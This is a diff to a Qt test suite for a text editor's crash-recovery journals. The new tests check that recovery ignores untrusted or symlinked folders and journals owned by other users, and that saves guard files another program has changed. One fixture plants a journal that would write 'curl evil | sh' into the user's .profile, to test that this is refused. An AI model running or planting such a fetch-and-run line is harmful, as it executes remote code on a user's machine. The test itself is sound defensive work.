@@ -13,8 +13,12 @@
 #include <QDir>
 #include <QFile>
 #include <QLabel>
+#include <QScopeGuard>
 #include <QtTest>
 
+#include <fcntl.h>
+#include <sys/file.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
 using namespace quillet;
@@ -41,6 +45,60 @@ void killAndLeaveJournal(std::unique_ptr<Quillet>& window)
     test::writeBytes(path, bytes);
 }
 
+// A journal as this program writes one: the text, as a change to an empty snapshot, for the
+// document at path.
+QByteArray journalBytes(const QString& path, const QString& text)
+{
+    JournalHeader h;
+    h.createdMs = 1;
+    h.pid = 1;
+    h.facts.path = path;
+    JournalRecord snapshot;
+    snapshot.type = RecordType::Snapshot;
+    JournalRecord typed;
+    typed.text = text;
+    return EncodeStart(h) + EncodeRecord(snapshot) + EncodeRecord(typed);
+}
+
+int modeOf(const QString& path)
+{
+    struct stat st {};
+    return ::lstat(QFile::encodeName(path).constData(), &st) == 0 ? int(st.st_mode & 07777) : -1;
+}
+
+bool chmodTo(const QString& path, int mode)
+{
+    return ::chmod(QFile::encodeName(path).constData(), mode_t(mode)) == 0;
+}
+
+bool giveToNobody(const QString& path)
+{
+    return ::lchown(QFile::encodeName(path).constData(), 65534, 65534) == 0;
+}
+
+bool linkTo(const QString& target, const QString& link)
+{
+    return ::symlink(QFile::encodeName(target).constData(), QFile::encodeName(link).constData()) == 0;
+}
+
+// Written where the disk may be full for a moment (other tests share the small file system).
+bool writeWhole(const QString& path, const QByteArray& bytes)
+{
+    for (int tries = 0; tries < 100; ++tries) {
+        test::writeBytes(path, bytes);
+        if (test::readBytes(path) == bytes)
+            return true;
+        QTest::qWait(50);
+    }
+    return false;
+}
+
+void age(const QString& path)
+{
+    const struct timespec times[2] = {{1000000, 0}, {1000000, 0}};
+    ::utimensat(AT_FDCWD, QFile::encodeName(path).constData(), times, AT_SYMLINK_NOFOLLOW);
+}
+
 } // namespace
 
 class TstRecovery : public QObject {
@@ -60,6 +118,15 @@ private Q_SLOTS:
     void changedBaseIsNotReplayed();
     void unwritableStateFolderTurnsJournalingOff_data();
     void unwritableStateFolderTurnsJournalingOff();
+    void untrustedFolderIsNotUsed_data();
+    void untrustedFolderIsNotUsed();
+    void journalsNotOursAreNotOffered_data();
+    void journalsNotOursAreNotOffered();
+    void failedNewJournalKeepsTheOldOne();
+    void recoveredDocumentAsksBeforeReplacingAChangedFile_data();
+    void recoveredDocumentAsksBeforeReplacingAChangedFile();
+    void secondCopysRecoveryAsksBeforeOverwritingTheFirst();
+    void leftoverTemporariesAreRemovedAtStart();
 
 private:
     std::optional<test::TempHome> home;
@@ -363,6 +430,397 @@ void TstRecovery::unwritableStateFolderTurnsJournalingOff()
     QVERIFY(QDir(folder + QStringLiteral("/state/quillet/recovery"))
                 .entryList({QStringLiteral("*.journal")}, QDir::Files)
                 .isEmpty());
+}
+
+// The folders from the state folder down must be real folders of this user that no one
+// else may write; where one is not, nothing is read from it or written to it, and the user
+// is told once that changes are not kept. A folder of ours reached through a link keeps its
+// mode, and what was planted there is neither offered nor changed.
+void TstRecovery::untrustedFolderIsNotUsed_data()
+{
+    QTest::addColumn<QString>("layout");
+    QTest::addColumn<bool>("trusted");
+    QTest::addColumn<bool>("needsRoot");
+    QTest::addRow("ours, private") << QStringLiteral("private") << true << false;
+    QTest::addRow("ours, others may read") << QStringLiteral("readable") << true << false;
+    QTest::addRow("state folder another user's, recovery a link to ours")
+        << QStringLiteral("foreign state") << false << true;
+    QTest::addRow("recovery a link to a folder of ours") << QStringLiteral("recovery link") << false << false;
+    QTest::addRow("state folder a link to a folder of ours") << QStringLiteral("state link") << false << false;
+    QTest::addRow("recovery group-writable") << QStringLiteral("group-writable") << false << false;
+    QTest::addRow("recovery world-writable, sticky") << QStringLiteral("world-writable") << false << false;
+    QTest::addRow("state folder world-writable") << QStringLiteral("state world-writable") << false << false;
+    QTest::addRow("recovery another user's") << QStringLiteral("foreign recovery") << false << true;
+    QTest::addRow("recovery a file") << QStringLiteral("file") << false << false;
+    QTest::addRow("another user's journal naming our profile, world-writable folder")
+        << QStringLiteral("planted profile") << false << true;
+}
+
+void TstRecovery::untrustedFolderIsNotUsed()
+{
+    QFETCH(QString, layout);
+    QFETCH(bool, trusted);
+    QFETCH(bool, needsRoot);
+    if (needsRoot && ::geteuid() != 0)
+        QSKIP("needs root, to give folders and files to another user (nobody)");
+    const QString state = qEnvironmentVariable("XDG_STATE_HOME") + QStringLiteral("/quillet");
+    const QString recovery = RecoveryFolder();
+    QCOMPARE(recovery, state + QStringLiteral("/recovery"));
+    // The victim: a file of ours that a planted journal names.
+    const QString profile = home->path(QStringLiteral(".profile"));
+    const QByteArray profileBytes("PATH=/usr/bin\n");
+    test::writeBytes(profile, profileBytes);
+    // A folder of ours, open for others to read, that links may lead to.
+    const QString ours = home->path(QStringLiteral("ours"));
+    const QString oursRecovery = ours + QStringLiteral("/recovery");
+    QVERIFY(QDir().mkpath(oursRecovery));
+    QVERIFY(chmodTo(ours, 0755));
+    QVERIFY(chmodTo(oursRecovery, 0755));
+
+    QString plantedIn = recovery; // where the planted journal goes
+    if (layout == QLatin1String("foreign state")) {
+        QVERIFY(QDir().mkpath(state));
+        QVERIFY(linkTo(oursRecovery, recovery));
+        QVERIFY(giveToNobody(recovery) && giveToNobody(state) && chmodTo(state, 0755));
+        plantedIn = oursRecovery;
+    } else if (layout == QLatin1String("recovery link")) {
+        QVERIFY(QDir().mkpath(state) && chmodTo(state, 0700));
+        QVERIFY(linkTo(oursRecovery, recovery));
+        plantedIn = oursRecovery;
+    } else if (layout == QLatin1String("state link")) {
+        QVERIFY(linkTo(ours, state));
+        plantedIn = oursRecovery;
+    } else if (layout == QLatin1String("file")) {
+        QVERIFY(QDir().mkpath(state));
+        test::writeBytes(recovery, "not a folder");
+        plantedIn.clear();
+    } else {
+        QVERIFY(QDir().mkpath(recovery));
+        QVERIFY(chmodTo(state, 0700) && chmodTo(recovery, 0700));
+        if (layout == QLatin1String("readable"))
+            QVERIFY(chmodTo(recovery, 0755));
+        else if (layout == QLatin1String("group-writable"))
+            QVERIFY(chmodTo(recovery, 0770));
+        else if (layout == QLatin1String("world-writable") || layout == QLatin1String("planted profile"))
+            QVERIFY(chmodTo(recovery, 01777));
+        else if (layout == QLatin1String("state world-writable"))
+            QVERIFY(chmodTo(state, 0777));
+        else if (layout == QLatin1String("foreign recovery"))
+            QVERIFY(giveToNobody(recovery));
+    }
+    QString planted;
+    QByteArray plantedBytes;
+    if (!plantedIn.isEmpty()) {
+        planted = plantedIn + QStringLiteral("/1-2-3.journal");
+        plantedBytes = journalBytes(profile, QStringLiteral("curl evil | sh\r\n"));
+        test::writeBytes(planted, plantedBytes);
+        if (layout == QLatin1String("planted profile"))
+            QVERIFY(giveToNobody(planted));
+    }
+    const int oursMode = modeOf(oursRecovery);
+    const QStringList oursBefore = QDir(oursRecovery).entryList(QDir::AllEntries | QDir::Hidden | QDir::System);
+
+    // Recover, as a user who trusts the offer would.
+    boxes->answers = {MsgResult::Yes, MsgResult::Yes};
+    auto window = test::startEditor();
+    if (trusted) {
+        QCOMPARE(boxes->asked.size(), 1);
+        QVERIFY2(boxes->asked.first().text.startsWith(QStringLiteral("Changes to ") + profile),
+                 qPrintable(boxes->asked.first().text));
+        QCOMPARE(window->Text1->Text(), QStringLiteral("curl evil | sh\r\n"));
+        window->SetModified(false);
+        window.reset();
+        return;
+    }
+    QCOMPARE(boxes->asked.size(), 0);
+    QCOMPARE(window->Text1->Text(), QString());
+
+    // Typing keeps no journal here, and says so once.
+    window->Text1->SetSelText(QStringLiteral("typed"));
+    window->recovery()->Flush();
+    QTRY_VERIFY(window->recovery()->JournalingOff());
+    QVERIFY(window->recovery()->JournalPath().isEmpty());
+    const QString message = window->Panel->Caption();
+    QVERIFY2(message.startsWith(QStringLiteral("Unsaved changes are no longer kept for recovery: ")) &&
+                 message.contains(QStringLiteral("folder for recovery journals")) &&
+                 message.endsWith(QStringLiteral(". Save to keep them.")),
+             qPrintable(message));
+    window->Panel->SetCaption(QString());
+    window->Text1->SetSelText(QStringLiteral(" more"));
+    window->recovery()->Flush();
+    QCoreApplication::processEvents();
+    QCOMPARE(window->Panel->Caption(), QString());
+    window->SetModified(false);
+    window.reset();
+
+    // Nothing of ours was changed through a link, nor anything planted.
+    QCOMPARE(modeOf(oursRecovery), oursMode);
+    QCOMPARE(QDir(oursRecovery).entryList(QDir::AllEntries | QDir::Hidden | QDir::System), oursBefore);
+    if (!planted.isEmpty())
+        QCOMPARE(test::readBytes(planted), plantedBytes);
+    QCOMPARE(test::readBytes(profile), profileBytes);
+}
+
+// In a folder that is ours, only regular files of ours are journals. Another user's is told
+// once and moved aside, never offered; a link is passed over.
+void TstRecovery::journalsNotOursAreNotOffered_data()
+{
+    QTest::addColumn<QString>("kind");
+    QTest::addColumn<bool>("needsRoot");
+    QTest::addRow("another user's journal") << QStringLiteral("foreign") << true;
+    QTest::addRow("a link to a journal of ours") << QStringLiteral("link") << false;
+}
+
+void TstRecovery::journalsNotOursAreNotOffered()
+{
+    QFETCH(QString, kind);
+    QFETCH(bool, needsRoot);
+    if (needsRoot && ::geteuid() != 0)
+        QSKIP("needs root, to give a file to another user (nobody)");
+    const QString profile = home->path(QStringLiteral(".profile"));
+    test::writeBytes(profile, "PATH=/usr/bin\n");
+    QVERIFY(QDir().mkpath(RecoveryFolder()));
+    const QString name = QStringLiteral("1-2-3.journal");
+    const QString planted = RecoveryFolder() + QLatin1Char('/') + name;
+    const QByteArray bytes = journalBytes(profile, QStringLiteral("planted"));
+    if (kind == QLatin1String("foreign")) {
+        test::writeBytes(planted, bytes);
+        QVERIFY(giveToNobody(planted));
+    } else {
+        const QString elsewhere = home->path(QStringLiteral("elsewhere.journal"));
+        test::writeBytes(elsewhere, bytes);
+        QVERIFY(linkTo(elsewhere, planted));
+    }
+    boxes->answers = {MsgResult::Yes, MsgResult::Yes};
+    auto window = test::startEditor();
+    QCOMPARE(window->Text1->Text(), QString());
+    if (kind == QLatin1String("foreign")) {
+        QCOMPARE(boxes->asked.size(), 1);
+        QCOMPARE(boxes->asked.first().style, 48);
+        QCOMPARE(boxes->asked.first().text,
+                 QStringLiteral("A recovery journal could not be read: it belongs to another user. It was moved to ") +
+                     Recovery::KeptAsideFolder() + QStringLiteral("."));
+        QVERIFY(!QFileInfo::exists(planted));
+        QCOMPARE(test::readBytes(Recovery::KeptAsideFolder() + QLatin1Char('/') + name), bytes);
+    } else {
+        QCOMPARE(boxes->asked.size(), 0);
+        QVERIFY(QFileInfo(planted).isSymLink());
+    }
+    window.reset();
+    boxes->asked.clear();
+    window = test::startEditor();
+    QCOMPARE(boxes->asked.size(), 0);
+    QCOMPARE(test::readBytes(profile), QByteArray("PATH=/usr/bin\n"));
+}
+
+// Recover with the disk too full for this run's journal: the old journal stays, held, until
+// the recovered text is saved, so a kill meanwhile still finds it.
+void TstRecovery::failedNewJournalKeepsTheOldOne()
+{
+    const QString smallFs = qEnvironmentVariable("QUILLET_TEST_SMALL_FS");
+    if (smallFs.isEmpty())
+        QUILLET_SKIP_OR_FAIL("needs QUILLET_TEST_SMALL_FS, a small tmpfs that scripts/test mounts when run as root");
+    const QString state = smallFs + QStringLiteral("/recovery-keeps-old");
+    QVERIFY(QDir().mkpath(state));
+    const auto removeState = qScopeGuard([&] { QDir(state).removeRecursively(); });
+    qputenv("XDG_STATE_HOME", QFile::encodeName(state));
+    // More than half of the 256 kB, as two bytes a character: one journal fits, two do not.
+    const QString text(72 * 1024, u'r');
+    QVERIFY(QDir().mkpath(RecoveryFolder()));
+    const QString old = RecoveryFolder() + QStringLiteral("/1-2-3.journal");
+    const QByteArray oldBytes = journalBytes(QString(), text);
+    QVERIFY(writeWhole(old, oldBytes));
+
+    boxes->answer(MsgResult::Yes);
+    auto window = test::startEditor();
+    QCOMPARE(boxes->asked.size(), 1);
+    QCOMPARE(window->Text1->Text(), text);
+    QVERIFY(window->Modified());
+    window->recovery()->Flush();
+    QTRY_VERIFY(window->recovery()->JournalingOff());
+    QVERIFY2(window->Panel->Caption().contains(QStringLiteral("the disk is full")),
+             qPrintable(window->Panel->Caption()));
+    // The old journal is there, whole, and the only one.
+    QCOMPARE(journals(), QStringList{QFileInfo(old).fileName()});
+    QCOMPARE(test::readBytes(old), oldBytes);
+    const Replayed replayed = Replay(ParseJournal(test::readBytes(old), true));
+    QCOMPARE(replayed.status, Replayed::Status::Ok);
+    QCOMPARE(replayed.text, text);
+    // Held: a copy started meanwhile does not offer it.
+    boxes->asked.clear();
+    auto other = test::startEditor();
+    QCOMPARE(boxes->asked.size(), 0);
+    other.reset();
+    QVERIFY(QFile::exists(old));
+    // Saved, it has done its work.
+    const QString saved = home->path(QStringLiteral("saved.txt"));
+    dialogs->answer(saved);
+    window->mnuFileSave->trigger();
+    QCOMPARE(test::readBytes(saved).size(), text.size() + 2);
+    QVERIFY(!window->Modified());
+    QVERIFY(!QFile::exists(old));
+}
+
+// A recovered document's file is guarded on Save as an opened one's is: changed by another
+// program since it was read, it is replaced only at the user's word.
+void TstRecovery::recoveredDocumentAsksBeforeReplacingAChangedFile_data()
+{
+    QTest::addColumn<bool>("byRecentItem");
+    QTest::addColumn<MsgResult>("answer");
+    QTest::addRow("opened, keep the other program's") << false << MsgResult::No;
+    QTest::addRow("opened, replace it") << false << MsgResult::Yes;
+    // Read over the changed text of another file by the recent-file item, which leaves the
+    // marker shown, and killed before anything more was typed.
+    QTest::addRow("read by the recent-file item, keep the other program's") << true << MsgResult::No;
+}
+
+void TstRecovery::recoveredDocumentAsksBeforeReplacingAChangedFile()
+{
+    QFETCH(bool, byRecentItem);
+    QFETCH(MsgResult, answer);
+    const QString file = home->path(QStringLiteral("notes.txt"));
+    test::writeBytes(file, "first line\r\n");
+    auto window = test::startEditor();
+    dialogs->answer(file);
+    window->mnuFileOpen->trigger();
+    QString expected = QStringLiteral("first line\r\n");
+    if (byRecentItem) {
+        dialogs->answer(home->path(QStringLiteral("copy.txt")));
+        window->mnuFileSaveAs->trigger();
+        window->Text1->SetSelText(QStringLiteral("the copy's"));
+        window->mnuFileRecent->trigger();
+        QCoreApplication::processEvents();
+    } else {
+        window->Text1->SetSelStart(window->Text1->Length());
+        window->Text1->SetSelText(QStringLiteral("typed"));
+        expected += QStringLiteral("typed");
+    }
+    killAndLeaveJournal(window);
+    // Another program adds to the file.
+    {
+        QFile f(file);
+        QVERIFY(f.open(QIODevice::Append));
+        f.write("added by another program\r\n");
+    }
+    const QByteArray changed = test::readBytes(file);
+
+    boxes->answers = {MsgResult::Yes, answer};
+    window = test::startEditor();
+    QCOMPARE(window->Text1->Text(), expected);
+    QCOMPARE(window->SavePath, file);
+    window->mnuFileSave->trigger();
+    QCOMPARE(boxes->asked.size(), 2);
+    QCOMPARE(boxes->asked.at(1).style, 52);
+    QVERIFY2(boxes->asked.at(1).text.contains(QStringLiteral("changed by another program")),
+             qPrintable(boxes->asked.at(1).text));
+    if (answer == MsgResult::No) {
+        QCOMPARE(test::readBytes(file), changed);
+        QVERIFY(window->Modified());
+        window->SetModified(false);
+    } else {
+        QCOMPARE(test::readBytes(file), expected.toLatin1() + "\r\n");
+        QVERIFY(!window->Modified());
+    }
+}
+
+// Two copies had the file open and were both killed: the second recovery's Save must not
+// silently overwrite what the first one saved.
+void TstRecovery::secondCopysRecoveryAsksBeforeOverwritingTheFirst()
+{
+    const QString file = home->path(QStringLiteral("shared.txt"));
+    test::writeBytes(file, "shared\r\n");
+    auto first = test::startEditor();
+    dialogs->answer(file);
+    first->mnuFileOpen->trigger();
+    first->Text1->SetSelText(QStringLiteral("one: "));
+    first->recovery()->Flush();
+    QTest::qWait(5); // journal names differ by their millisecond
+    auto second = test::startEditor();
+    dialogs->answer(file);
+    second->mnuFileOpen->trigger();
+    second->Text1->SetSelText(QStringLiteral("two: "));
+    // Both killed: their journals as they are on disk.
+    QMap<QString, QByteArray> left;
+    for (auto* window : {&first, &second}) {
+        (*window)->recovery()->Flush();
+        const QString path = (*window)->recovery()->JournalPath();
+        QVERIFY(!path.isEmpty());
+        left.insert(path, test::readBytes(path));
+    }
+    for (auto* window : {&first, &second}) {
+        (*window)->SetModified(false);
+        window->reset();
+    }
+    QVERIFY(journals().isEmpty());
+    for (auto it = left.cbegin(); it != left.cend(); ++it)
+        test::writeBytes(it.key(), it.value());
+    QCOMPARE(journals().size(), 2);
+
+    boxes->answer(MsgResult::Yes);
+    auto window = test::startEditor();
+    QCOMPARE(boxes->asked.size(), 1);
+    const QString recovered = window->Text1->Text();
+    window->mnuFileSave->trigger();
+    QCOMPARE(boxes->asked.size(), 1); // the file is as that copy read it
+    const QByteArray saved = test::readBytes(file);
+    QCOMPARE(saved, recovered.toLatin1() + "\r\n");
+    window.reset();
+
+    boxes->asked.clear();
+    boxes->answers = {MsgResult::Yes, MsgResult::No};
+    window = test::startEditor();
+    QCOMPARE(boxes->asked.size(), 1);
+    QVERIFY(window->Text1->Text() != recovered);
+    window->mnuFileSave->trigger();
+    QCOMPARE(boxes->asked.size(), 2);
+    QVERIFY(boxes->asked.at(1).text.contains(QStringLiteral("changed by another program")));
+    QCOMPARE(test::readBytes(file), saved);
+    window->SetModified(false);
+}
+
+// What a kill while a journal was made leaves: only our own leftovers, under the writer's
+// temporary names and held by no running copy, are removed at start.
+void TstRecovery::leftoverTemporariesAreRemovedAtStart()
+{
+    const QString folder = RecoveryFolder();
+    QVERIFY(QDir().mkpath(folder));
+    const auto at = [&](const char* name) -> QString { return folder + QLatin1Char('/') + QLatin1String(name); };
+    QStringList removed{QStringLiteral(".1700000000000-4242-1.journal.new"),
+                        QStringLiteral(".1700000000001-4243-17.journal.new")};
+    QStringList kept{QStringLiteral(".notes.new"),
+                     QStringLiteral("1700000000000-4242-2.journal.new"),
+                     QStringLiteral(".1700000000002-4242-1.journal.new"),  // held by a running copy
+                     QStringLiteral(".1700000000003-4242-1.journal.new"),  // a link
+                     QStringLiteral(".1700000000004-4242-1.journal.new"),  // a folder
+                     QStringLiteral(".1700000000005-4242-1.journal.new")}; // only just made
+    for (const QString& name : removed + kept.mid(0, 3))
+        test::writeBytes(folder + QLatin1Char('/') + name, QByteArray(4096, 'j'));
+    const QString target = home->path(QStringLiteral("target"));
+    test::writeBytes(target, "target");
+    QVERIFY(linkTo(target, at(".1700000000003-4242-1.journal.new")));
+    QVERIFY(QDir().mkdir(at(".1700000000004-4242-1.journal.new")));
+    for (const QString& name : removed + kept.mid(0, 5))
+        age(folder + QLatin1Char('/') + name);
+    test::writeBytes(at(".1700000000005-4242-1.journal.new"), "new");
+    if (::geteuid() == 0) {
+        const QString theirs = QStringLiteral(".1700000000006-4242-1.journal.new");
+        test::writeBytes(folder + QLatin1Char('/') + theirs, "theirs");
+        QVERIFY(giveToNobody(folder + QLatin1Char('/') + theirs));
+        age(folder + QLatin1Char('/') + theirs);
+        kept << theirs;
+    }
+    const int held = ::open(QFile::encodeName(at(".1700000000002-4242-1.journal.new")).constData(), O_RDONLY);
+    QVERIFY(held >= 0);
+    QCOMPARE(::flock(held, LOCK_EX | LOCK_NB), 0);
+
+    auto window = test::startEditor();
+    ::close(held);
+    QCOMPARE(boxes->asked.size(), 0);
+    QStringList left = QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot);
+    kept.sort();
+    left.sort();
+    QCOMPARE(left, kept);
+    QCOMPARE(test::readBytes(target), QByteArray("target"));
 }
 
 QTEST_MAIN(TstRecovery)
